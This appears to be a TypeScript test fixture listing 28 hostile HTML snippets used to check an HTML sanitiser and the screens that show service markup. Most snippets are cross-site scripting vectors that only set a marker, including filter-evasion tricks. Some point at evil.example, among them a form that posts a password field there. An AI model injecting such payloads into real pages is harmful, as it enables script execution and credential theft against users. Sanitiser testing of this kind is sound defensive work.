/**
 * Markup from the service that tries to run code, navigate or take part in a form. Every payload
 * that runs sets `window.hacked`, so a page can tell whether anything ran. Shared by the unit test
 * of the sanitiser and the browser test of the screens that show service HTML.
 */
export const HOSTILE_HTML: ReadonlyArray<readonly [string, string]> = [
  ['a script element', '<p>a</p><script>window.hacked = 1</script>'],
  ['an onerror handler', '<img src="x.png" onerror="window.hacked = 1">'],
  ['an upper-case handler', '<p ONCLICK="window.hacked = 1">a</p>'],
  ['a javascript: link', '<a href="javascript:window.hacked=1">tap</a>'],
  ['an obfuscated javascript: link', '<a href=" jav&#x09;ascript:window.hacked=1">tap</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">tap</a>'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['an srcdoc iframe', '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ['an svg onload', '<svg onload="window.hacked = 1"><circle r="5"/></svg>'],
  ['an svg script', '<svg><script>window.hacked = 1</script></svg>'],
  ['a math element', '<math><mtext><img src=x onerror="window.hacked=1"></mtext></math>'],
  ['a style element', '<style>body { display: none }</style><p>a</p>'],
  ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a form', '<form action="https://evil.example/"><input name="pw"><button>送出</button></form>'],
  ['a lone input', '<input autofocus onfocus="window.hacked = 1">'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x.swf">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a video with a handler', '<video src="x.mp4" onplay="window.hacked = 1" autoplay></video>'],
  ['a template', '<template><img src=x onerror="window.hacked=1"></template>'],
  ['a details toggle handler', '<details open ontoggle="window.hacked = 1"><summary>s</summary></details>'],
  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>"></noscript>'],
  ['a top-level link', '<a href="https://evil.example/" target="_top" onclick="window.hacked = 1">tap</a>'],
  ['an image map area', '<img src="x.png" usemap="#m"><map name="m"><area href="javascript:window.hacked=1" shape="default"></map>'],
  ['a form action on a button', '<button formaction="javascript:window.hacked=1">tap</button>'],
  ['a css expression', '<p style="background: url(javascript:window.hacked=1); width: expression(window.hacked=1)">a</p>'],
];
